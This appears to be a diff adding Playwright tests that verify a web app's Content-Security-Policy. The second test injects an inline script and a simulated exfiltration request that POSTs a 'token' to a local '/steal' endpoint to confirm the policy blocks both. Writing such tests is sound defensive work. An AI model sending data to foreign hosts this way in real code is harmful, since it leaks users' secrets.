@@ -1,0 +1,86 @@
+import type { Page } from '@playwright/test';
+
+import { BACKEND_URL } from './support/env';
+import { expect, test } from './support/test';
+
+const API_ORIGIN = new URL(BACKEND_URL).origin;
+
+function directives(policy: string): Map<string, string[]> {
+  return new Map(
+    policy
+      .split(';')
+      .map((part) => part.trim().split(/\s+/))
+      .filter(([name]) => name)
+      .map(([name, ...sources]) => [name, sources]),
+  );
+}
+
+/** Every policy violation the page reports, from its first script on. */
+async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
+    document.addEventListener('securitypolicyviolation', (event) =>
+      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
+    );
+  });
+  return () =>
+    page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);
+}
+
+test('the served page carries a policy that keeps script and connections to two origins', async ({
+  request,
+}) => {
+  const html = await (await request.get('/', { headers: { Accept: 'text/html' } })).text();
+  const tag = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html);
+  expect(tag, 'index.html has a Content-Security-Policy meta tag').not.toBeNull();
+  // A policy in a meta tag governs only what comes after it.
+  expect(html.indexOf(tag![0])).toBeLessThan(html.search(/<script|<style|<link/));
+
+  const policy = directives(tag![1]);
+  for (const name of ['script-src', 'connect-src']) {
+    const origins = policy.get(name)!.filter((source) => /^(https?:|\*)/.test(source));
+    expect([name, origins]).toEqual([name, [API_ORIGIN]]);
+  }
+  expect(policy.get('script-src')).not.toContain("'unsafe-inline'");
+  expect(policy.get('script-src')).not.toContain("'unsafe-eval'");
+  expect(policy.get('object-src')).toEqual(["'none'"]);
+  expect(policy.get('base-uri')).toEqual(["'none'"]);
+});
+
+test('the app starts under the policy, which refuses an injected script and a foreign request', async ({
+  page,
+}) => {
+  const violations = await watchViolations(page);
+  const consoleErrors: string[] = [];
+  page.on('console', (message) => {
+    if (message.type() === 'error') consoleErrors.push(message.text());
+  });
+
+  await page.goto('/');
+  await expect(page.getByTestId('choose-language-page')).toBeVisible();
+  await page.waitForLoadState('networkidle');
+  expect(await violations()).toEqual([]);
+  expect(consoleErrors).toEqual([]);
+
+  const outcome = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.textContent = 'window.injectedRan = true;';
+    document.body.append(script);
+    const sent = await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'token' }).then(
+      () => 'sent',
+      () => 'refused',
+    );
+    return { ran: 'injectedRan' in window, sent };
+  });
+
+  expect(outcome).toEqual({ ran: false, sent: 'refused' });
+  await expect
+    .poll(violations)
+    .toEqual(
+      expect.arrayContaining([
+        expect.stringMatching(/^script-src-elem inline/),
+        expect.stringMatching(/^connect-src http:\/\/127\.0\.0\.2:9/),
+      ]),
+    );
+});
